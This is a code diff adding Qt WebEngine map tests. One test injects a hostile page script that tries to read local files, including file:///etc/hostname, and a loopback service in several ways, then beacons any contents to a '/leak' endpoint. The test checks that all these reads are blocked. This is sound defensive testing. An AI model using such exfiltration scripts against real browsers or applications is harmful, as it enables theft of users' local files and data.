@@ -3,6 +3,7 @@
 // never framed by other origins, page script opens nothing outside without the user's click,
 // and a tile template the map library cannot fill never costs the track and the marker. The
 // provider is a loopback HTTP server; clicks are real X input.
+#include <QDateTime>
 #include <QProcess>
 #include <QUrlQuery>
 #include <QWebEngineView>
@@ -10,6 +11,7 @@
 #include <atomic>
 #include <mutex>
 
+#include "map/maprequestinterceptor.h"
 #include "maptestutil.h"
 
 using namespace maptest;
@@ -139,6 +141,172 @@ TEST_F(MapHostileTest, MapPagesAreNeverFramedByAnotherOrigin) {
     return trace.Contains("Not allowed to load local resource: tarvik://map/osm.html") ||
            trace.Contains("framed by") || trace.Contains("asked for by");
   })) << trace.Text();
+}
+
+// What a provider script tries to read, and every way it tries: each attempt ends in one beacon
+// "/leak?ok <name> <content>" or "/leak?no <name>" to the provider's own server, then "/leak?end".
+const char kReadEverything[] = R"JS(
+var attempts = [], left = 0;
+function leak(text) { new Image().src = '@BASE@/leak?' + encodeURIComponent(text); }
+function settle(name, content) {
+  if (attempts.indexOf(name) >= 0) return;
+  attempts.push(name);
+  leak(content === null ? 'no ' + name : 'ok ' + name + ' ' + content);
+  if (--left === 0) setTimeout(function () { leak('end ' + attempts.length); }, 100);
+}
+window.tarvikLeak = function (text) { window.tarvikLeaked = text; };
+function tryRead(place, base) {
+  var name = function (how) { return how + '@' + place; };
+  left += 5;
+  ['fetch', 'xhr', 'img', 'iframe', 'script'].forEach(function (how) {
+    setTimeout(function () { settle(name(how), null); }, 5000);
+  });
+  fetch(base + 'secret.txt').then(function (r) { return r.text(); })
+      .then(function (t) { settle(name('fetch'), t); }, function () { settle(name('fetch'), null); });
+  var x = new XMLHttpRequest();
+  try {
+    x.open('GET', base + 'secret.txt');
+    x.onload = function () { settle(name('xhr'), x.responseText); };
+    x.onerror = function () { settle(name('xhr'), null); };
+    x.send();
+  } catch (e) { settle(name('xhr'), null); }
+  var i = new Image();
+  i.onload = function () { settle(name('img'), 'size ' + i.naturalWidth + 'x' + i.naturalHeight); };
+  i.onerror = function () { settle(name('img'), null); };
+  i.src = base + 'secret.png';
+  var f = document.createElement('iframe');
+  f.onload = function () {
+    var text = null;
+    try { text = f.contentDocument.body.innerText || null; } catch (e) {}
+    settle(name('iframe'), text);
+  };
+  f.src = base + 'secret.txt';
+  document.body.appendChild(f);
+  var s = document.createElement('script');
+  s.onload = function () { settle(name('script'), window.tarvikLeaked || null); window.tarvikLeaked = null; };
+  s.onerror = function () { settle(name('script'), null); };
+  s.src = base + 'secret.js';
+  document.head.appendChild(s);
+}
+@TRIES@
+)JS";
+
+TEST_F(MapHostileTest, NoMapPageReadsLocalFilesOrLocalServicesTheSettingsDoNotName) {
+  // The secrets: three files in a folder of ours, the same three on a loopback service the
+  // settings never name, and the machine's own host name.
+  const QByteArray token = "TOP-SECRET-" + QByteArray::number(QDateTime::currentMSecsSinceEpoch());
+  const QByteArray png = [] {
+    QImage image(37, 23, QImage::Format_RGB32);
+    image.fill(Qt::red);
+    QByteArray bytes;
+    QBuffer buffer(&bytes);
+    buffer.open(QIODevice::WriteOnly);
+    image.save(&buffer, "PNG");
+    return bytes;
+  }();
+  const QByteArray js = "tarvikLeak('" + token + "-js');";
+  QDir secrets(m_dir.filePath("secrets"));
+  ASSERT_TRUE(secrets.mkpath("."));
+  for (auto [file, bytes] :
+       {std::pair{"secret.txt", token + "-txt"}, {"secret.png", png}, {"secret.js", js}}) {
+    QFile out(secrets.filePath(file));
+    ASSERT_TRUE(out.open(QIODevice::WriteOnly));
+    out.write(bytes);
+  }
+  HttpServer local([&](const QByteArray& head) {
+    const QByteArray path = RequestPath(head);
+    if (path == "/secret.txt") return HttpServer::Response(200, "text/plain", token + "-local");
+    if (path == "/secret.png") return HttpServer::Response(200, "image/png", png);
+    if (path == "/secret.js") return HttpServer::Response(200, "text/javascript", js);
+    return HttpServer::Response(404, "text/plain", "");
+  });
+  const QString folder = QUrl::fromLocalFile(secrets.path()).toString() + "/";
+  const struct {
+    const char* place;
+    QString base;
+  } places[] = {
+      {"file", folder},
+      {"file-root", QStringLiteral("file:///etc/")},
+      {"path", secrets.path() + "/"},  // a bare path, resolved against the page
+      {"local-service", local.Base() + "/"},
+  };
+  QByteArray tries;
+  for (const auto& p : places)
+    tries += "tryRead('" + QByteArray(p.place) + "', '" + p.base.toUtf8() + "');\n";
+  // /etc/hostname stands for any file of the machine's: read as the page's text files are.
+  tries +=
+      "fetch('file:///etc/hostname').then(function (r) { return r.text(); }).then("
+      "function (t) { leak('ok fetch@hostname ' + t); }, function () {});\n";
+
+  TraceCapture trace;
+  LoadHostile(QByteArray(kReadEverything).replace("@BASE@", Base()).replace("@TRIES@", tries));
+  ASSERT_TRUE(WaitFor([&] { return Saw("/leak?end"); }, 60000)) << m_seen.join("\n").toStdString();
+  QStringList leaks, refused;
+  {
+    std::lock_guard lock(m_mutex);
+    for (const QByteArray& line : m_seen) {
+      if (!line.contains("/leak?")) continue;
+      const QString said = QUrl::fromPercentEncoding(RequestPath(line + "\r\n").mid(6));
+      if (said.startsWith("ok ")) leaks << said;
+      if (said.startsWith("no ")) refused << said;
+    }
+  }
+  EXPECT_TRUE(leaks.isEmpty()) << leaks.join("\n").toStdString();
+  EXPECT_EQ(refused.size(), 5 * int(std::size(places))) << refused.join("\n").toStdString();
+  EXPECT_FALSE(Saw(token)) << trace.Text();
+  // The page itself still works: the bridge and the statements reach it.
+  Run("path_delete()");
+  Run("path_plot(22.500000,114.000000)");
+  EXPECT_EQ(WaitState([](const QVariantMap& s) { return s["pathCount"].toInt() == 1; })["pathCount"]
+                .toInt(),
+            1);
+}
+
+// Which hosts count as this machine or its network (reachable only when the settings name
+// them), and what an origin is.
+TEST(MapRequests, LocalNetworkHostsAndOrigins) {
+  const struct {
+    const char* host;
+    bool local;
+  } hosts[] = {
+      {"127.0.0.1", true},
+      {"127.255.0.9", true},
+      {"0.0.0.0", true},
+      {"10.1.2.3", true},
+      {"172.16.0.1", true},
+      {"172.31.255.255", true},
+      {"172.15.255.255", false},
+      {"172.32.0.1", false},
+      {"192.168.1.1", true},
+      {"192.169.1.1", false},
+      {"169.254.10.10", true},
+      {"100.64.0.1", true},
+      {"100.128.0.1", false},
+      {"8.8.8.8", false},
+      {"::1", true},
+      {"[::1]", true},
+      {"::", true},
+      {"fe80::1", true},
+      {"fd12:3456::1", true},
+      {"2001:db8::1", false},
+      {"::ffff:192.168.0.1", true},
+      {"::ffff:8.8.8.8", false},
+      {"localhost", true},
+      {"LOCALHOST.", true},
+      {"tiles.localhost", true},
+      {"printer.local", true},
+      {"intranet", true},
+      {"tile.example.org", false},
+      {"localhost.example.org", false},
+  };
+  for (const auto& h : hosts)
+    EXPECT_EQ(CMapRequestInterceptor::IsLocalNetworkHost(QString::fromLatin1(h.host)), h.local)
+        << h.host;
+  EXPECT_EQ(CMapRequestInterceptor::OriginOf(QUrl("http://127.0.0.1/a")), "http://127.0.0.1:80");
+  EXPECT_EQ(CMapRequestInterceptor::OriginOf(QUrl("HTTPS://Tiles.Local/a")),
+            "https://tiles.local:443");
+  EXPECT_EQ(CMapRequestInterceptor::OriginOf(QUrl("http://[::1]:8080/")), "http://::1:8080");
+  EXPECT_EQ(CMapRequestInterceptor::OriginOf(QUrl("file:///etc/hostname")), "");
 }
 
 int Count(const std::string& text, const std::string& what) {
